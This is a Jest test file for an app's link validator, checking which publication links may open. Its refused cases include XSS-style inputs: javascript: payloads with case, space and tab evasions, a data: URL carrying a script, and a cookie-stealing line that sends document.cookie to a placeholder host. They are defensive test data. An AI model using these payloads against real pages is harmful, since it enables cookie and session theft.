import { logger } from '@framework/logging/logger';
import { setBuildConfig } from '@framework/client/testing/buildConfig';
import Constants from 'expo-constants';

import { isOpenableLink, openablePublicationLink } from './publicationLink';

beforeEach(() => setBuildConfig({ ...Constants.expoConfig, scheme: 'elfogon' }));

describe('isOpenableLink', () => {
  it.each([
    ['a web page', 'https://www.instagram.com/elfogondelaabuela', true],
    ['a plain web page', 'http://elfogon.cl/carta', true],
    ['the app’s own link', 'elfogon://website/elfogon-santiago', true],
    ['the app’s own link in capitals', 'ELFOGON://website/elfogon-santiago', true],
    ['a phone call', 'tel:+56912345678', true],
    ['an e-mail', 'mailto:hola@elfogon.cl?subject=Reserva', true],
    ['a WhatsApp message', 'whatsapp://send?phone=56912345678', true],
    ['a wallet app', 'mach://pay?token=abc', true],
    ['a script', 'javascript:alert(1)', false],
    ['a script in capitals', 'JavaScript:alert(1)', false],
    ['a script behind a leading space', ' javascript:alert(1)', false],
    ['a script split by a tab', 'java\tscript:alert(1)', false],
    ['inline data', 'data:text/html,<script>alert(1)</script>', false],
    ['a device file', 'file:///data/data/app/shared_prefs.xml', false],
    ['a blob of the page', 'blob:https://elfogon.cl/1f2e', false],
    ['an Android intent', 'intent://scan/#Intent;scheme=zxing;end', false],
    ['another app’s scheme', 'otraapp://abrir', false],
    ['a web address without a host', 'https:///carta', false],
    ['a relative path', '/carta', false],
    ['nothing', '', false],
    ['not text', 42, false],
  ])('%s: %s', (_case, address, expected) => {
    expect(isOpenableLink(address)).toBe(expected);
  });
});

describe('openablePublicationLink', () => {
  it('logs a refused link by its scheme only', () => {
    const warn = jest.spyOn(logger, 'warn').mockImplementation(() => undefined);
    expect(openablePublicationLink('javascript:fetch("//x.test?c="+document.cookie)', 'pub-1')).toBeNull();
    expect(warn).toHaveBeenCalledWith('Refused to open a publication link', {
      publicationId: 'pub-1',
      scheme: 'javascript',
    });
    expect(openablePublicationLink('tel:+56912345678', 'pub-2')).toBe('tel:+56912345678');
    expect(warn).toHaveBeenCalledTimes(1);
  });
});
